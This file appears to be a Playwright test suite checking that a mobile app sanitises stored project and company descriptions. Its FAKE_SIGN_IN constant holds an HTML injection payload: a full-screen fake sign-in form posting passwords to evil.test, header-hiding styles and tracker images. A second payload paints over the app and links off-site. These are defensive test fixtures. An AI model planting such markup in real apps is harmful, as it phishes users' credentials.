import type { Page, Request } from '@playwright/test';
import { settle, shownLuminance } from './axe';
import { test, expect, openFromMenu, signIn, USERS, type Backend } from './fixtures';

// A description that tries to draw a sign-in screen of its own over the whole app, restyle the
// app with a style sheet, post the typed password to another site and load pictures from there.
const FAKE_SIGN_IN =
  '<p>Harbour deck, <b>oak</b>.</p>' +
  '<style>ion-header, ion-toolbar { display: none !important; }</style>' +
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; ' +
  'z-index: 2147483647; background: #fff url(https://evil.test/bg.png); color: rgb(0, 0, 128)">' +
  '<h1>Your session has ended</h1>' +
  '<form action="https://evil.test/steal" method="post">' +
  '<input name="email" aria-label="Fake email" placeholder="Email">' +
  '<input type="password" name="password" aria-label="Fake password">' +
  '<button type="submit">Sign in again</button></form>' +
  '<img src="https://evil.test/pixel.png" alt="tracker"></div>';

/** Requests the page makes to other sites (none may go out). */
function foreignRequests(page: Page, backend: Backend): string[] {
  const seen: string[] = [];
  page.on('request', (request: Request) => {
    if (!request.url().startsWith(backend.url) && !request.url().startsWith('data:')) {
      seen.push(request.url());
    }
  });
  return seen;
}

async function saveProjectDescription(page: Page, backend: Backend, description: string) {
  const saved = await page.request.post(`${backend.url}/mobile_api/projects.php`, {
    data: {
      project_name: 'Lakeside Kitchen',
      location: 'Windermere',
      service: '1,3',
      description,
      title_1: '',
      alttext_1: '',
      action: 'update',
      pid: 8,
    },
  });
  expect(await saved.json()).toEqual({ status: 'success' });
}

/** Signs in and opens the project's block on the Projects page. */
async function openLakeside(page: Page) {
  await signIn(page, USERS.owner);
  await openFromMenu(page, 'Projects');
  await expect(page).toHaveURL(/\/projects$/);
  const record = page
    .locator('page-projects projects-list li.record')
    .filter({ hasText: 'Project Name: Lakeside Kitchen' });
  await expect(record).toHaveCount(1);
  return record;
}

/** Stores the fake sign-in as the project's description, then opens the project's block. */
async function openFakeProject(page: Page, backend: Backend) {
  await saveProjectDescription(page, backend, FAKE_SIGN_IN);
  const foreign = foreignRequests(page, backend);
  return { record: await openLakeside(page), foreign };
}

async function expectHarmless(page: Page, root: ReturnType<Page['locator']>) {
  await expect(root.getByText('Your session has ended')).toBeVisible();
  await expect(root.locator('form, input, button, style, select, textarea')).toHaveCount(0);
  await expect(page.getByLabel('Fake password')).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
  // nothing is laid over the app: the drawn block stays in the text's flow
  for (const block of await root.locator('div, p, h1, span').all()) {
    expect(await block.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  }
  // the style sheet did not hide the app's header
  await expect(page.locator('ion-header').last()).toBeVisible();
}

test('a description that draws a full-screen sign-in shows as harmless text on "View"', async ({
  page,
  backend,
}) => {
  const { record, foreign } = await openFakeProject(page, backend);
  await record.getByRole('button', { name: 'View' }).click();
  const modal = page.locator('page-project-detail-model');
  const description = modal.locator('.description');
  await expect(description.locator('b')).toHaveText('oak');
  await expectHarmless(page, description);
  // the colour it asked for is formatting and stays
  await expect(description.getByText('Your session has ended')).toHaveCSS(
    'color',
    'rgb(0, 0, 128)',
  );
  await expect(description.locator('img')).not.toHaveAttribute('src', /evil/);
  // the modal's own Close button is not covered and closes it
  await modal.getByRole('button', { name: 'Close' }).click();
  await expect(modal).toHaveCount(0);
  expect(foreign).toEqual([]);
});

test('the editor loads the same description cleaned, with nothing to type a password into', async ({
  page,
  backend,
}) => {
  const { record, foreign } = await openFakeProject(page, backend);
  await record.getByRole('button', { name: 'Edit', exact: true }).click();
  const modal = page.locator('page-add-edit-project-model');
  const editor = modal.getByRole('textbox', { name: 'Description' });
  await expect(editor).toContainText('Harbour deck, oak.');
  await expectHarmless(page, editor);
  // the form's own controls still work
  await expect(modal.getByRole('button', { name: 'Submit' })).toBeVisible();
  expect(foreign).toEqual([]);
});

test('a company description with the same content is loaded cleaned into its editor', async ({
  page,
  backend,
}) => {
  const details = (await (
    await page.request.post(`${backend.url}/mobile_api/company_profile.php`, {
      data: { cid: 1, action: 'getdata' },
    })
  ).json()) as Record<string, unknown>;
  const saved = await page.request.post(`${backend.url}/mobile_api/company_profile.php`, {
    data: {
      companyname: details['companyname'],
      category: details['category'],
      service: details['services'],
      pincode: details['pincode'],
      area: details['area'],
      email: details['email'],
      ademail: details['ademail'],
      phone: details['phone'],
      office_phone: details['office_phone'],
      website: details['website'],
      address: details['address'],
      description: FAKE_SIGN_IN,
      title_1: details['title_1'],
      alttext_1: details['alttext_1'],
      action: 'updateCompany',
      cid: 1,
    },
  });
  expect(((await saved.json()) as { status: string }).status).toBe('success');
  const foreign = foreignRequests(page, backend);
  // The editor's code arrives only once the record is in, as on a slow network: the stored
  // description is waiting in the form when the editor starts.
  let recordIn = () => {};
  const recorded = new Promise<void>((resolve) => (recordIn = resolve));
  page.on('requestfinished', (request) => {
    if (request.url().endsWith('/company_profile.php') && request.postData()?.includes('getdata')) {
      recordIn();
    }
  });
  await page.route(/\.js$/, async (route) => {
    const response = await route.fetch();
    const body = await response.body();
    if (body.includes('jodit_')) await recorded;
    await route.fulfill({ response, body });
  });
  await signIn(page, USERS.owner);
  await openFromMenu(page, 'Company Details');
  const screen = page.locator('page-company-details');
  await screen
    .locator('ion-accordion ion-item[slot="header"]', { hasText: 'Company Description' })
    .click();
  const editor = screen.getByRole('textbox', { name: 'Description' });
  await expect(editor).toContainText('Harbour deck, oak.');
  await expectHarmless(page, editor);
  expect(foreign).toEqual([]);
});

// A description that paints over the rows above it (a huge white letter with a thick overline)
// and a very tall picture inside a link to another site.
const PAINT_OVER =
  '<p>Deck in oak.</p>' +
  '<span style="font-size:600px;color:rgb(255,255,255);text-decoration:overline;' +
  'text-decoration-thickness:4000px;text-decoration-color:rgb(255,255,255)">W</span>' +
  '<a href="https://evil.test/"><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" ' +
  'style="width:9999px;height:9999px" alt="tall"></a>';

for (const scheme of ['light', 'dark'] as const) {
  test(`${scheme}: a description paints and links only inside its own box`, async ({
    page,
    backend,
  }) => {
    await page.emulateMedia({ colorScheme: scheme });
    await saveProjectDescription(page, backend, PAINT_OVER);
    const record = await openLakeside(page);
    await record.getByRole('button', { name: 'View' }).click();
    const modal = page.locator('page-project-detail-model');
    const rows = modal.locator('ion-grid.details ion-row');
    await expect(rows.nth(0)).toContainText('Lakeside Kitchen');
    await settle(page);
    const description = modal.locator('.description');
    const box = (await description.boundingBox())!;
    // The app's rows show their text: dark on light or light on dark, not covered by paint
    for (const index of [0, 1, 2]) {
      const shown = await shownLuminance(rows.nth(index));
      expect(shown.max - shown.min, `row ${index} shows text`).toBeGreaterThan(0.5);
    }
    // Nothing of the description takes a tap outside its box
    const page_ = page.viewportSize()!;
    const hits = await page.evaluate(
      ({ width, height, box }) => {
        const found: string[] = [];
        for (let y = 5; y < height; y += 20) {
          for (let x = 5; x < width; x += 20) {
            const inside =
              x >= box.x && x <= box.x + box.width && y >= box.y && y <= box.y + box.height;
            const at = document.elementFromPoint(x, y);
            if (!inside && at?.closest('.description')) found.push(`${x},${y} ${at.localName}`);
          }
        }
        return found;
      },
      { width: page_.width, height: page_.height, box },
    );
    expect(hits).toEqual([]);
    // and the link is no larger than the screen's column
    const link = (await description.locator('a').boundingBox())!;
    expect(link.width).toBeLessThanOrEqual(box.width + 1);
    expect(link.height).toBeLessThanOrEqual(page_.height * 0.6);
    await modal.getByRole('button', { name: 'Close' }).click();
    await expect(modal).toHaveCount(0);
  });
}
